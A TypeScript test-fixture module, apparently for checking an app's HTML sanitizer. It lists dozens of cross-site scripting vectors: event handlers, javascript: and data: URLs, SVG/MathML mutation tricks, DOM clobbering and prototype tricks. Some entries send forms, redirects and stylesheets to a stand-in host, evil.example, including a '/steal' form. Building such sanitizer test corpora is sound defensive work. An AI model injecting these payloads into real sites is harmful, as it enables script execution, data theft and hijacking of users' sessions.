/** Hostile markup and addresses, each of which would run, leak or move the app if let through. */

export const EVIL = "https://evil.example";

/** The corpus: one hostile piece of markup each. */
export const vectors: readonly string[] = [
  // Scripts and handlers of every kind.
  `<script>pwned()</script>`,
  `<img src="x" onerror="pwned()">`,
  `<svg onload="pwned()"></svg>`,
  `<body onload="pwned()">`,
  `<input autofocus onfocus="pwned()">`,
  `<details open ontoggle="pwned()"><summary>t</summary></details>`,
  `<video><source onerror="pwned()"></video>`,
  `<div onpointerdown="pwned()" onmouseover="pwned()" onclick="pwned()">handlers</div>`,
  `<style>@keyframes k{from{opacity:1}}</style><div style="animation:k 1ms" onanimationstart="pwned()" onanimationend="pwned()">anim</div>`,
  `<marquee onstart="pwned()">m</marquee>`,
  `<button onclick="window['pw'+'ned']()">concat</button>`,
  // Script addresses in every address attribute.
  `<a href="javascript:pwned()">j</a>`,
  `<a href=" JaVaScRiPt:pwned()">case</a>`,
  `<a href="java&#x09;script:pwned()">tab</a>`,
  `<a href="javascript&colon;pwned()">colon</a>`,
  `<a href="data:text/html,&lt;script&gt;pwned()&lt;/script&gt;">data</a>`,
  `<a href="vbscript:pwned()">vb</a>`,
  `<iframe src="javascript:pwned()"></iframe>`,
  `<iframe srcdoc="&lt;script&gt;parent.pwned()&lt;/script&gt;"></iframe>`,
  `<form action="javascript:pwned()"><button>action</button></form>`,
  `<form><button formaction="javascript:pwned()">formaction</button></form>`,
  `<form><input type="submit" formaction="data:text/html,x" value="data formaction"></form>`,
  `<object data="javascript:pwned()"></object><embed src="javascript:pwned()">`,
  `<svg><a xlink:href="javascript:pwned()"><text y="20">xlink</text></a></svg>`,
  `<svg><a href="javascript:pwned()"><text y="20">svg href</text></a></svg>`,
  `<img usemap="#vm" src="x" width="20" height="20"><map name="vm"><area shape="default" href="javascript:pwned()"></map>`,
  // Namespace confusion and mutation classics.
  `<svg><script>pwned()</script></svg>`,
  `<svg><animate onbegin="pwned()" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><a><animate attributeName="href" values="javascript:pwned()"></animate><text y="20">anim href</text></a></svg>`,
  `<svg><foreignObject><img src="x" onerror="pwned()"></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src="x" onerror="pwned()">`,
  `<math href="javascript:pwned()">math link</math>`,
  `<svg></p><style><a id="</style><img src=1 onerror=pwned()>">`,
  `<noscript><p title="</noscript><img src=x onerror=pwned()>"></noscript>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=pwned()>`,
  `<template><img src="x" onerror="pwned()"></template>`,
  `"><img src=x onerror=pwned()>`,
  `</textarea></title></style><script>pwned()</script>`,
  // Clobbering the document and the window.
  `<img name="getElementById" src="x"><form name="querySelector"></form><img id="body">`,
  `<form id="cookie"></form><img name="location" src="x"><a id="defaultView" href="#">dv</a>`,
  `<a id="pwnedFlag" href="#">flag</a><form name="localStorage"></form><div id="settings"></div>`,
  // Taking the app away.
  `<base href="${EVIL}/">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
  `<link rel="stylesheet" href="${EVIL}/sheet.css">`,
  `<style>@import url(${EVIL}/import.css);</style>`,
  `<div style="position:fixed;inset:0;z-index:2147483647;background:rgb(200,0,0)">cover</div>`,
  `<style>header,nav{display:none!important}.app-header{visibility:hidden}</style>`,
  `<form action="${EVIL}/steal" method="post"><input name="q" value="1"><button>send away</button></form>`,
  `<a href="#/signout">hash out</a><img usemap="#hm" src="x" width="20" height="20"><map name="hm"><area shape="default" href="#/signout"></map>`,
  `<a href="${EVIL}/away" target="_top">top</a>`,
  // Calls the bridge must refuse.
  `<a data-call-click='{"handler":{"calls":[{"name":"signout","args":[]}]}}' href="#">forged</a>`,
  `<a href="#" onclick="a(b())">nested</a>`,
  `<a href="#" onclick="this.form.submit()">form submit</a>`,
  `<a href="#" onclick="constructor.constructor('pwned()')()">constructor</a>`,
  `<a href="#" onclick="constructor('pwned()')()">constructor 2</a>`,
  `<a href="#" onclick="__proto__.pwned()">proto</a>`,
  `<a href="#" onclick="pwned()">unknown operation</a>`,
  `<a href="#" onclick="toString()">inherited</a>`,
];

/** Values a screen may put into an address or a file name rather than into markup. */
export const addresses: readonly string[] = [
  "javascript:pwned()",
  " javascript:pwned()",
  "data:text/html,<script>pwned()</script>",
  "vbscript:pwned()",
  "#/signout",
  `${EVIL}/file`,
  "../../index.html",
];
